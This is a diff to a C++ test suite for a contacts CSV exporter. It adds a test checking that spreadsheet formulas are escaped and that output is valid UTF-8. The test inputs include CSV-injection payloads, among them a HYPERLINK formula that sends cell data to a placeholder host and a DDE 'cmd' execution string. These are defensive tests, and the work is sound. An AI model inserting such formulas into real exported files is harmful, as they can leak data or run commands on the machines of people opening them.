@@ -41,6 +41,21 @@ protected:
         ASSERT_TRUE(f.open(QIODevice::WriteOnly));
         f.write(bytes);
     }
+    // The file's rows as Python's csv module reads them, strict about UTF-8; empty, with a
+    // test failure, when the reader refuses the file.
+    static QJsonArray readByPython(const QString& path)
+    {
+        QProcess reader;
+        reader.start("/usr/bin/python3",
+                     {"-c",
+                      "import csv, json, sys\n"
+                      "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+                      "    json.dump(list(csv.reader(f)), sys.stdout)\n",
+                      path});
+        EXPECT_TRUE(reader.waitForFinished(30000));
+        EXPECT_EQ(reader.exitCode(), 0) << reader.readAllStandardError().toStdString();
+        return QJsonDocument::fromJson(reader.readAllStandardOutput()).array();
+    }
 };
 
 TEST_F(ExportTest, WritesTheHeaderAndOneQuotedLinePerContact)
@@ -80,15 +95,7 @@ TEST_F(ExportTest, ValuesReadBackUnchangedByACsvReader)
     insertContacts(rows);
     ASSERT_TRUE(exportTo(file("values.csv")));
 
-    QProcess reader;
-    reader.start("python3", {"-c",
-                             "import csv, json, sys\n"
-                             "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
-                             "    json.dump(list(csv.reader(f)), sys.stdout)\n",
-                             file("values.csv")});
-    ASSERT_TRUE(reader.waitForFinished(30000));
-    ASSERT_EQ(reader.exitCode(), 0) << reader.readAllStandardError().toStdString();
-    const QJsonArray read = QJsonDocument::fromJson(reader.readAllStandardOutput()).array();
+    const QJsonArray read = readByPython(file("values.csv"));
     ASSERT_EQ(read.size(), values.size() + 1);
     EXPECT_EQ(read[0].toArray().size(), 14);
     EXPECT_EQ(read[0].toArray()[0].toString(), "name");
@@ -104,6 +111,51 @@ TEST_F(ExportTest, ValuesReadBackUnchangedByACsvReader)
         EXPECT_EQ(line[13].toString(), values[i]);
     }
     EXPECT_FALSE(bytesOf(file("values.csv")).startsWith("\xEF\xBB\xBF"));
+}
+
+// What a spreadsheet would run as a formula gets an apostrophe; numbers and phone numbers stay
+// as they are. Bytes another program left in the book come out as valid UTF-8.
+TEST_F(ExportTest, ValuesAreSafeToOpenInASpreadsheetAndAlwaysValidUtf8)
+{
+    struct Case
+    {
+        const char* stored; // an SQL expression
+        QString read;
+    };
+    const Case cases[] = {
+        {R"('=HYPERLINK("http://example.invalid/?"&A1,"x")')",
+         R"('=HYPERLINK("http://example.invalid/?"&A1,"x"))"},
+        {"'+cmd|'' /C calc''!A0'", "'+cmd|' /C calc'!A0"},
+        {"'-2+3+cmd'", "'-2+3+cmd"},
+        {"'@SUM(A1)'", "'@SUM(A1)"},
+        {"'=1+2'", "'=1+2"},
+        {"'+44 20 7946 0958'", "+44 20 7946 0958"},
+        {"'-5'", "-5"},
+        {"'+1 (555) 010-1234'", "+1 (555) 010-1234"},
+        {"'-1.5/2'", "-1.5/2"},
+        {"'a=b'", "a=b"},
+        {"CAST(X'41FF42' AS TEXT)", QStringLiteral("A\uFFFDB")},
+        {"CAST(X'4100420043' AS TEXT)", "ABC"},
+        {"CAST(X'4142C3' AS TEXT)", QStringLiteral("AB\uFFFD")},
+        {"CAST(X'003D636D64' AS TEXT)", "'=cmd"},
+    };
+    auto db = Database::open(program.database());
+    for (const Case& c : cases)
+        db->execute(QStringLiteral("INSERT INTO pdata (name, phone, notes) VALUES ('n', %1, %1)")
+                        .arg(c.stored));
+    ASSERT_TRUE(exportTo(file("safe.csv")));
+    const QByteArray bytes = bytesOf(file("safe.csv"));
+    EXPECT_TRUE(QByteArrayView(bytes).isValidUtf8());
+    EXPECT_FALSE(bytes.contains('\0'));
+    const QJsonArray read = readByPython(file("safe.csv"));
+    ASSERT_EQ(read.size(), std::size(cases) + 1);
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        SCOPED_TRACE(cases[i].stored);
+        const QJsonArray line = read[int(i) + 1].toArray();
+        ASSERT_EQ(line.size(), 14);
+        EXPECT_EQ(line[1].toString(), cases[i].read);
+        EXPECT_EQ(line[13].toString(), cases[i].read);
+    }
 }
 
 TEST_F(ExportTest, SuccessSaysWhereTheFileWent)
